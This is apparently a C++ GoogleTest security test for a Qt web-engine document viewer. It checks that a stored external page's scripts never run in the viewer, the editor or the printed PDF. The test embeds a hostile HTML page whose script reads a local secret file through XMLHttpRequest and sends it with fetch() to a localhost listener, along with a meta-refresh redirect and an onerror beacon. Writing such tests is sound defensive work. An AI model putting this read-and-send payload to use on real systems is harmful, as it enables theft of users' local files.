// Real web-engine test, marked by its suite name (StoredPageScriptRealEngineTest): a stored page that came
// from outside tries to read a local file into itself, to send it to a listener on this machine and to
// move the view to that file. Nothing of it runs and nothing reaches the listener, in the viewer, the
// editor and the printed book.
#include <gtest/gtest.h>
#include <QBuffer>
#include <QJsonDocument>
#include <QPdfDocument>
#include <QPdfSelection>
#include <QPrinter>
#include <QTcpServer>
#include <QTcpSocket>
#include <QWebEngineView>

#include "dsptree_fixture.h"
#include "mainwin/forms/html_edit_view.h"
#include "mainwin/forms/page_print_preview.h"
#include "mainwin/forms/pdf_part_printer.h"
#include "platform/bookdir.h"
#include "print/print_zp.h"
#include "real_engine.h"

namespace {

using real_engine::RunScript;
using real_engine::WaitFor;

// Marker text written into the local file; finding it in a page's DOM, the editor's HTML or the
// printed text would show that the file was read.
constexpr char kSecret[] = "SECRET-4711";

class StoredPageScriptRealEngineTest : public DsptreeFixture {
protected:
    void SetUp() override {
        if (const QString why = real_engine::Prepare(); !why.isEmpty()) GTEST_SKIP() << why.toStdString();
        DsptreeFixture::SetUp();
        PageViewer::SetEngineEnabled(true);
        // Listens on localhost on a free port; each connection adds to heard_ and is closed at
        // once, so any request from the page shows as a nonzero count.
        ASSERT_TRUE(listener_.listen(QHostAddress::LocalHost));
        QObject::connect(&listener_, &QTcpServer::newConnection, [this] {
            while (QTcpSocket* socket = listener_.nextPendingConnection()) {
                ++heard_;
                socket->close();
            }
        });
        const QString secret = GetAppPath() + QStringLiteral("secret.txt");
        QFile file(secret);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(kSecret);
        file.close();
        // In the page below, %1 is the listener's base address and %2 the local file's URL.
        const QString listener = QStringLiteral("http://127.0.0.1:%1/").arg(listener_.serverPort());
        const QString local = QUrl::fromLocalFile(secret).toString();
        QString page = QStringLiteral(
                           "<html><head><title>原题</title>"
                           "<meta http-equiv='refresh' content='0;url=%2'>"

                           "<link rel='stylesheet' href='%1style.css'></head>"
                           "<body><p id='shown'>his life</p><img src='%1picture.png'>"
                           "<script>"
                           "document.title = 'ran';"
                           "document.getElementById('shown').textContent = 'altered';"
                           "var x = new XMLHttpRequest(); x.open('GET', '%2', false); x.send();"
                           "var p = document.createElement('pre'); p.id = 'stolen';"
                           "p.textContent = x.responseText; document.body.appendChild(p);"
                           "fetch('%1?' + encodeURIComponent(x.responseText));"
                           "</script>"
                           "<img src='missing.png' onerror=\"document.title = 'ran';"
                           " new Image().src = '%1onerror';\"></body></html>")
                           .arg(listener, local);
        Add(QStringLiteral("甲"), QString());
        Add(QStringLiteral("乙"), QStringLiteral("甲"));
        ops_->SaveAnyHtml(page, QStringLiteral("甲"));
    }

    // The page as the engine holds it, seen from the program's own world.
    static QString Seen(QWebEngineView* view) {
        // Gives the title, the text of #shown, whether #stolen exists and the marker's index in
        // the HTML (-1 when absent), joined by '|'.
        return RunScript(view, QStringLiteral("document.title + '|' + "
                                              "(document.getElementById('shown') || {}).textContent + '|' + "
                                              "!!document.getElementById('stolen') + '|' + "
                                              "document.documentElement.outerHTML.indexOf('%1')")
                                   .arg(QLatin1String(kSecret)))
            .toString();
    }
    // Long enough for a script's requests, and a refresh, to have come.
    static void Linger() {
        // The condition never holds, so this always waits the full 1.5 s.
        WaitFor([] { return false; }, 1500);
    }

    QTcpServer listener_;
    int heard_ = 0;
};

// The page as the view shows it: title and text as stored, nothing added, the secret nowhere.
const QString kUntouched = QStringLiteral("原题|his life|false|-1");

TEST_F(StoredPageScriptRealEngineTest, NothingRunsOrLeavesInTheViewerTheEditorAndThePrint) {
    dsptree& w = Open();
    // Reset before the click, so the wait sees 甲's load and not an earlier one.
    w.SetDocumentLoaded(false);
    Click(QStringLiteral("甲"));
    ASSERT_TRUE(WaitFor([&] { return w.DocumentLoaded(); }));
    QWebEngineView* viewer = w.WebBrowser1()->view();
    ASSERT_TRUE(WaitFor([&] {
        return RunScript(viewer, QStringLiteral("document.readyState")) == QStringLiteral("complete");
    }));
    Linger();
    EXPECT_EQ(Seen(viewer), kUntouched) << "viewer";
    // The view is still on ltmp.htm, so the refresh did not move it.
    EXPECT_EQ(viewer->url(), QUrl::fromLocalFile(GetAppPath() + QStringLiteral("ltmp.htm")));
    EXPECT_EQ(heard_, 0) << "viewer";

    QWebEngineView* editor = real_engine::EnterEditor(w);
    ASSERT_NE(editor, nullptr);
    Linger();
    EXPECT_EQ(Seen(editor), kUntouched) << "editor";
    // The editor's HTML is checked too, since that is what a save would read.
    EXPECT_FALSE(w.Editor()->DocumentHTML().contains(QLatin1String(kSecret)));
    EXPECT_EQ(heard_, 0) << "editor";

    // Prints 甲's book to PDF parts with a 120 s limit; the progress callback returns true every
    // time, so printing runs to the end.
    clsPrintZp printer;
    ASSERT_TRUE(printer.打印文档(QStringLiteral("甲"), 0));
    QPrinter a4(QPrinter::HighResolution);
    a4.setPageSize(QPageSize(QPageSize::A4));
    const pdf_part_printer::Result printed = pdf_part_printer::Print(
        printer.BookParts(), PdfLayoutFor(a4), [](const pdf_part_printer::Progress&) { return true; },
        120000);
    ASSERT_EQ(printed.outcome, pdf_part_printer::Outcome::Done);
    QString text;
    // Text is only taken from part.firstPage onward in each part.
    for (const pdf_book::Part& part : printed.parts) {
        QByteArray bytes = part.pdf;
        QBuffer buffer(&bytes);
        buffer.open(QIODevice::ReadOnly);
        QPdfDocument document;
        document.load(&buffer);
        for (int page = part.firstPage; page < document.pageCount(); ++page)
            text += document.getAllText(page).text();
    }
    // his life in the text shows that the page itself was printed, so the two checks after it are
    // not true merely because nothing was printed.
    EXPECT_TRUE(text.contains(QStringLiteral("his life"))) << text.toStdString();
    EXPECT_FALSE(text.contains(QStringLiteral("altered")));
    EXPECT_FALSE(text.contains(QLatin1String(kSecret)));
    // One more wait after printing, so requests made while printing would have reached the
    // listener before the count is read.
    Linger();
    EXPECT_EQ(heard_, 0) << "print";
}

}  // namespace
